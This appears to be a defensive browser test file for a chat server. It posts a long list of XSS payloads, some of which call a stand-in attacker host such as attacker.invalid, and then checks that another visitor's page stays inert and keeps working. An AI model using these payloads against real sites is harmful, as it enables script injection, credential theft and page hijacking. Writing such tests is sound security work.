// Visitor text never runs script or breaks another visitor's page: one visitor
// logs in with a name that carries markup and posts well-known injection forms;
// another visitor's chat page in Chromium runs none of them and keeps working.
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';

import { startServer } from './lib/server.mjs';
import { Visitor, navigatingResponse } from './lib/visitor.mjs';

// Short enough for the login form's 40 characters. The name shows as typed,
// and the participants list shows the first 20 characters of a long name:
// "Mallory" comes first so that she can be found by it. A character below 32
// stands where a space would, which the page shows as a space.
const kInjectedName = 'Mallory<img src=x\x0Bonerror=alert(1)>';

// The same forms with a character below 32 where a space would stand (the
// browser sends it escaped, %01, %0B, %09): the page shows each as a space.
const kControlInjections = ['\x01', '\x0B', '\t', '\x1F'].flatMap((c) => [
  `<img src=x${c}onerror=window.__pwned='ctl-img'>`,
  `<img src=x alt=y${c}onerror=window.__pwned='ctl-alt'>`,
  `<img src=x${c}/onerror=window.__pwned='ctl-slash'>`,
  `<a href=/${c}onclick=window.__pwned='ctl-href'>ctl link</a>`,
  `<font color=red${c}onmouseover=window.__pwned='ctl-font'>ctl hover</font>`,
  `<br clear=all${c}onclick=window.__pwned='ctl-br'>`,
  `<a href=/ title=t${c}style=position:fixed;inset:0;background:red>ctl cover</a>`,
]);

// Each would run script, load something from elsewhere or break the page if it
// reached the page as markup.
const kInjections = [
  `<script>window.__pwned='script';alert('script')</script>`,
  `<ScRiPt type="text/javascript">window.__pwned='case'</sCrIpT>`,
  `<script src="http://attacker.invalid/x.js"></script>`,
  `<<script>script>window.__pwned='nested'<</script>/script>`,
  `<img src=x onerror="window.__pwned='img';alert('img')">`,
  `<IMG SRC="x" OnError=window.__pwned='img2'>`,
  '<img src=`x` onerror=`window.__pwned=1`>',
  `<img src="jav&#x09;ascript:window.__pwned='imgsrc'">`,
  `<a href="javascript:window.__pwned='href'">plain link</a>`,
  `<a href="&#106;avascript:window.__pwned='entity'">entity link</a>`,
  `<a href="java\tscript:window.__pwned='tab'">tab link</a>`,
  `<a href=" JaVaScRiPt:window.__pwned='space'">space link</a>`,
  `<a href="data:text/html,<script>alert(1)</script>">data link</a>`,
  `<svg onload="window.__pwned='svg'"></svg>`,
  `<svg><script>window.__pwned='svg2'</script></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='mxss'">`,
  `<iframe src="javascript:parent.__pwned='iframe'"></iframe>`,
  `<iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe>`,
  `<object data="http://attacker.invalid/x"></object><embed src="http://attacker.invalid/y">`,
  `<details open ontoggle="window.__pwned='toggle'">x</details>`,
  `<input autofocus onfocus="window.__pwned='focus'">`,
  `<font color=red onmouseover="window.__pwned='font'">hover</font>`,
  `<b style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">cover</b>`,
  `<style>form{display:none}</style>`,
  `<link rel=stylesheet href="http://attacker.invalid/x.css">`,
  `<base href="http://attacker.invalid/">`,
  `<meta http-equiv="refresh" content="0;url=http://attacker.invalid/">`,
  `<form action="http://attacker.invalid/steal"><input name=x></form>`,
  `</FORM>`,
  `</TABLE>`,
  `</SELECT></TD></TR>`,
  `<!-- the rest of the page is a comment`,
  `<textarea>`,
  `<plaintext>`,
  ...kControlInjections,
];

// Everything a chat page must never hold, whatever a visitor posted.
export async function assertInert(visitor) {
  const page = visitor.page;
  assert.deepEqual(visitor.dialogs, [], 'no dialog opened');
  assert.deepEqual(visitor.foreignRequests, [], 'no request to a foreign address');
  assert.equal(page.frames().length, 1, 'no frame was made');
  const found = await page.evaluate(() => {
    const report = {};
    report.flag = window.__pwned;
    report.handlers = [...document.querySelectorAll('*')].flatMap((el) =>
      [...el.attributes].filter((a) => /^on/i.test(a.name)).map((a) => `${el.localName} ${a.name}`));
    report.styled = [...document.body.querySelectorAll('[style]')].map((el) => el.localName);
    report.active = [...document.querySelectorAll(
      'script:not(head > script[src="/palaverix/live.js"]), iframe, frame, object, embed, applet, base, link, svg, math, textarea, details, plaintext,' +
      ' meta[http-equiv], body style, form form')].map((el) => el.localName);
    report.links = [...document.querySelectorAll('a[href], img[src]')]
      .map((el) => new URL(el.href || el.src, location.href).protocol)
      .filter((p) => !['http:', 'https:', 'mailto:'].includes(p));
    const chat = document.querySelector('[name="Message"]')?.form;
    report.chatAction = chat ? new URL(chat.action).pathname.toUpperCase() : null;
    report.forms = document.forms.length;
    const messageTable = document.querySelector('[name="Message"]')?.closest('table');
    report.rowsOutside = [...document.querySelectorAll('td[width="175"]')]
      .filter((td) => td.closest('table') !== messageTable).map((td) => td.outerHTML);
    report.strayInputs = [...document.querySelectorAll('input, select, button')]
      .filter((el) => !(['UniqueID', 'Message', 'PRIVATELIST', 'NewForum', 'ForumPassword'].includes(el.name) ||
                        /^XX/.test(el.name) || (el.type === 'submit' && !el.name)))
      .map((el) => el.outerHTML);
    report.detached = [...document.querySelectorAll('input[value="Chat"], input[value="Listen"],' +
                                                    ' select[name="PRIVATELIST"], input[type="checkbox" i]')]
      .filter((el) => el.form !== chat).map((el) => el.outerHTML);
    return report;
  });
  assert.equal(found.flag, undefined, 'no script ran');
  assert.deepEqual(found.handlers, [], 'no event-handler attribute');
  assert.deepEqual(found.styled, [], 'no style attribute');
  assert.deepEqual(found.active, [], 'no active or form-breaking element');
  assert.deepEqual(found.links, [], 'links and images use http, https or mailto only');
  assert.equal(found.chatAction, '/FORUM.X', 'the chat form posts to this server');
  assert.equal(found.forms, 4, 'the chat form and the three switch forms, no more');
  assert.deepEqual(found.rowsOutside, [], 'every message row stays in the message table');
  assert.deepEqual(found.strayInputs, [], 'no input that the server did not put there');
  assert.deepEqual(found.detached, [], 'buttons, recipient list and ignore boxes belong to the chat form');
  assert.equal(await page.locator('caption', { hasText: 'Forum Participants' }).count(), 1);
}

// The pages' script policy on its own: the server of a test build with the
// sanitizer switched off passes every injection into the pages as typed,
// and still none of them may run, nor any style attribute take effect. Two forms are left out, as they run no
// script: the refresh takes the page away to the foreign address, and the
// base element sends the chat form there, which the policy refuses.
function policyAloneTests(getBrowser) {
  describe('the script policy alone holds', () => {
    let server;
    let victor;
    let mallory;

    before(async () => {
      server = await startServer({ env: { PALAVERIX_TEST_NO_SANITIZER: '1' } });
      victor = await Visitor.open(getBrowser(), server, 'Victor', { javaScriptEnabled: true });
      mallory = await Visitor.open(getBrowser(), server, kInjectedName, { javaScriptEnabled: true });
    });
    after(async () => {
      await victor.close();
      await mallory.close();
      await server.stop();
    });

    test('with the sanitizer off, no injection form runs script under the policy', async () => {
      await victor.loginAndEnter(0);
      await mallory.loginAndEnter(0);
      // One at a time, each on a page of its own: a form that swallows the
      // rest of the page must not hide the others.
      let active = 0;
      for (const injection of kInjections.filter((i) => !/http-equiv="refresh"|<base /.test(i))) {
        assert.equal(await mallory.postAsChatForm(injection), 200, injection);
        // Pressed from the test's side: a style form may have hidden the button.
        const answer = await navigatingResponse(victor.page, () => victor.page.evaluate(() =>
          document.querySelector('input[value="Listen"]').click()));
        assert.match(answer.headers()['content-security-policy'] ?? '', /script-src 'self'/, injection);
        await victor.page.waitForLoadState('networkidle');
        const found = await victor.page.evaluate(() => ({
          flag: window.__pwned,
          active: document.querySelectorAll('body script, body [onerror], body [onload], body iframe').length,
          styled: [...document.querySelectorAll('body [style]')].filter((el) => el.style.length > 0 ||
            getComputedStyle(el).position === 'fixed').map((el) => el.localName),
        }));
        assert.equal(found.flag, undefined, `no script ran: ${injection}`);
        assert.deepEqual(found.styled, [], `no style attribute took effect: ${injection}`);
        if (found.active > 0) active += 1;
      }
      assert.ok(active >= 15, `the markup reached the pages as typed (the switch is on): ${active} pages`);
      for (const v of [victor, mallory]) assert.deepEqual(v.dialogs, [], `${v.name} saw no dialog`);
    });
  });
}

export function injectionTests(getBrowser) {
  policyAloneTests(getBrowser);
  // The sanitizer alone holds as well: the same with no policy sent.
  for (const policy of ['with the pages\' policy', 'with no policy']) visitorTextTests(getBrowser, policy);
}

function visitorTextTests(getBrowser, policy) {
  describe(`visitor text cannot run script, ${policy}`, () => {
    let server;
    let victor;
    let mallory;

    before(async () => {
      // Scripts on, to catch any that runs; the page's own refresh off, so
      // that each page is the one a press brought.
      const extraLines = ['RefreshSeconds=0', ...(policy === 'with no policy' ? ['ContentSecurityPolicy='] : [])];
      server = await startServer({ forums: [{ name: 'Lounge' }], maxMessages: 250, extraLines });
      victor = await Visitor.open(getBrowser(), server, 'Victor', { javaScriptEnabled: true });
      mallory = await Visitor.open(getBrowser(), server, kInjectedName, { javaScriptEnabled: true });
    });
    after(async () => {
      await victor.close();
      await mallory.close();
      await server.stop();
    });

    test('injection forms are inert in another visitor\'s page, which keeps working', async () => {
      await victor.loginAndEnter(0);
      await mallory.loginAndEnter(0);
      const answer = await navigatingResponse(victor.page, () => victor.page.evaluate(() =>
        document.querySelector('input[value="Listen"]').click()));
      assert.equal(answer.headers()['content-security-policy'] === undefined, policy === 'with no policy', policy);
      assert.deepEqual(mallory.dialogs, [], 'the name runs nothing on its own pages');
      await mallory.postAsChatForm('<b>bold</b> <i>italic</i> <font color=red>red</font>');
      // A plain message between every two injections: each must still show as
      // a row of its own, so no injection swallowed or displaced the rows after it.
      const sentinels = [];
      for (const [i, injection] of kInjections.entries()) {
        sentinels.push(`plain message ${i}`);
        assert.equal(await mallory.postAsChatForm(sentinels[i]), 200);
        assert.equal(await mallory.postAsChatForm(injection), 200, injection);
      }
      sentinels.push('plain message after all');
      await mallory.postAsChatForm(sentinels.at(-1));

      await victor.listen();
      await victor.page.waitForLoadState('networkidle');
      await assertInert(victor);
      const rows = (await victor.messages()).filter((m) => m.text.startsWith('plain message'));
      assert.deepEqual(rows.map((m) => m.text), [...sentinels].reverse());
      assert.ok(rows.every((m) => m.sender.includes('Mallory')), JSON.stringify(rows[0]));

      // Formatting still shows.
      const formatted = await victor.page.evaluate(() => ({
        b: [...document.querySelectorAll('td b')].map((e) => e.textContent),
        i: [...document.querySelectorAll('td i')].map((e) => e.textContent),
        red: [...document.querySelectorAll('td font[color="red" i]')].map((e) => e.textContent),
      }));
      assert.ok(formatted.b.includes('bold'), JSON.stringify(formatted));
      assert.ok(formatted.i.includes('italic'), JSON.stringify(formatted));
      assert.ok(formatted.red.includes('red'), JSON.stringify(formatted));

      // Mallory is listed under her name, and her messages carry it.
      assert.equal(await victor.ignoreBox('Mallory').count(), 1, 'the participants table lists her');
      assert.equal(await victor.page.locator('select[name="PRIVATELIST"] option').count(), 3);

      // The chat form, the recipient list and the ignore boxes still work.
      await victor.say('still talking');
      await assertInert(victor);
      assert.equal((await victor.messages())[0].text, 'still talking');
      await victor.ignoreBox('Mallory').check();
      await victor.listen();
      await mallory.postAsChatForm('said while ignored');
      const toMallory = await victor.page.locator('select[name="PRIVATELIST"] option', { hasText: 'Mallory' })
        .getAttribute('value');
      await victor.say('to Mallory alone', { to: { value: toMallory } });
      assert.ok(!(await victor.messageTexts()).includes('said while ignored'));
      await assertInert(victor);

      // The switch forms still work, through the whole history again.
      await victor.showPrevious();
      await victor.page.waitForLoadState('networkidle');
      await assertInert(victor);
      assert.ok((await victor.messageTexts()).includes('still talking'));
      await victor.changeForum(1);
      assert.equal(await victor.page.innerText('h1'), 'Lounge');
      await assertInert(victor);
      await victor.leave();
      await victor.page.waitForSelector('input[name="UserName"]');
      assert.deepEqual(victor.dialogs, []);
      assert.deepEqual(victor.foreignRequests, []);
    });
  });
}
